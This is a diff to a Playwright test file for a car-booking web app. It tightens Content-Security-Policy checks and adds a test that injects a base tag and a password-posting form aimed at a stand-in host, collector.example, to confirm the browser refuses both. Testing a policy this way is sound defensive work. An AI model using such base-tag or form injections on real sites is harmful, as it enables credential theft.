@@ -1,7 +1,8 @@
 import type { Page } from '@playwright/test';
 import { expect, test } from './fixtures';
 import { BookingDetail, BookingsTab } from './pages/BookingsTab';
-import { sentTo } from './pages/HomeSearch';
+import { AddOnsPage, BookingStepPage } from './pages/BookingFlowPages';
+import { CarList, sentTo } from './pages/HomeSearch';
 import { TAB } from './pages/MainMenu';
 import { StartTripPages } from './pages/StartTripPages';
 import { ALICIA, crashReports, indexedDbEntries, MARCUS, serviceToken, STAND_IN, standInControl } from './support';
@@ -99,7 +100,7 @@ declare global {
   }
 }
 
-test('the page runs under its Content-Security-Policy, and sign-in, the map, bookings, a card top-up and sign-out break none of it', async ({
+test('the page runs under its Content-Security-Policy, and sign-in, the map, the cars, a booking flow, bookings, a card top-up and sign-out break none of it', async ({
   app,
   page,
   pageGuard,
@@ -110,12 +111,35 @@ test('the page runs under its Content-Security-Policy, and sign-in, the map, boo
   });
   const violations = () => page.evaluate(() => window.cspViolations ?? []);
   await app.shell.markOpenedBefore();
+  const answer = page.waitForResponse((r) => r.request().resourceType() === 'document');
   await app.shell.open();
   const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
+  const service = new URL(STAND_IN).origin;
   expect(policy).toContain("script-src 'self' 'wasm-unsafe-eval'");
-  expect(policy).toContain(`connect-src 'self' blob: data: ${new URL(STAND_IN).origin}`);
+  expect(policy).toContain(`connect-src 'self' blob: data: ${service}`);
+  // Pictures, videos and frames come from the origins the build names, not from any https host.
+  for (const directive of ['img-src', 'media-src', 'frame-src']) expect(policy).toMatch(new RegExp(`${directive} 'self' [^;]*${service}`));
+  expect(policy).not.toMatch(/ https:( |;|$)/);
+  expect(policy).toContain(`base-uri 'self' ${service}`);
+  expect(policy).toContain("form-action 'self'");
+  // A meta policy cannot say who may frame the page; the server's header does.
+  expect(policy).not.toContain('frame-ancestors');
+  expect((await answer).headers()['content-security-policy']).toBe("frame-ancestors 'self'");
 
   await app.signIn(ALICIA);
+  await app.home.showsStations();
+  await app.home.viewToggle.click();
+  await new CarList(page).bookable().bookNow.click();
+  const step1 = new BookingStepPage(page);
+  await step1.priced();
+  await step1.next.click();
+  const addOns = new AddOnsPage(page);
+  await expect(addOns.root).toBeVisible();
+  await addOns.settled();
+  await app.shell.pressBack();
+  await expect(step1.root).toBeVisible();
+  await app.shell.pressBack();
+  await expect(step1.root).toBeHidden();
   await app.menu.tab(TAB.bookings).click();
   const bookings = new BookingsTab(page);
   await expect(bookings.activeItems.first()).toBeVisible();
@@ -143,4 +167,48 @@ test('the page runs under its Content-Security-Policy, and sign-in, the map, boo
   });
   await expect.poll(violations).toEqual(['script-src-elem inline']);
   expect(await page.evaluate(() => (window as unknown as { injected?: boolean }).injected)).toBeUndefined();
+});
+
+test('an injected base address and a form sent to another site are refused', async ({ app, page, pageGuard }) => {
+  await page.addInitScript(() => {
+    window.cspViolations = [];
+    document.addEventListener('securitypolicyviolation', (e) => window.cspViolations!.push(`${e.effectiveDirective} ${e.blockedURI}`), true);
+  });
+  // A refused base address is reported each time the page resolves an address against it.
+  const violations = () => page.evaluate(() => [...new Set(window.cspViolations ?? [])]);
+  const elsewhere: string[] = [];
+  await page.route('https://collector.example/**', (route) => {
+    elsewhere.push(route.request().url());
+    return route.fulfill({ status: 204 });
+  });
+  await app.shell.markOpenedBefore();
+  await app.shell.open();
+  await expect(app.carousel.root).toBeVisible();
+  const ownBase = await page.evaluate(() => document.baseURI);
+
+  pageGuard.expectConsoleError(/violates the following Content Security Policy directive: "base-uri 'self' /);
+  await page.evaluate(() => {
+    const base = document.createElement('base');
+    base.href = 'https://collector.example/app/';
+    document.head.prepend(base);
+  });
+  await expect.poll(violations).toEqual(['base-uri https://collector.example/app/']);
+  expect(await page.evaluate(() => document.baseURI)).toBe(ownBase);
+
+  pageGuard.expectConsoleError(/violates the following Content Security Policy directive: "form-action 'self'"/);
+  await page.evaluate(() => {
+    const form = document.createElement('form');
+    form.action = 'https://collector.example/collect';
+    form.method = 'post';
+    const field = document.createElement('input');
+    field.name = 'password';
+    field.value = 'Kestovan#2024';
+    form.append(field);
+    document.body.append(form);
+    form.submit();
+  });
+  await expect.poll(violations).toEqual(['base-uri https://collector.example/app/', 'form-action https://collector.example/collect']);
+  // The browser stops the navigation where it began: nothing reaches the other site.
+  expect(new URL(page.url()).origin).toBe(new URL(ownBase).origin);
+  expect(elsewhere).toEqual([]);
 });
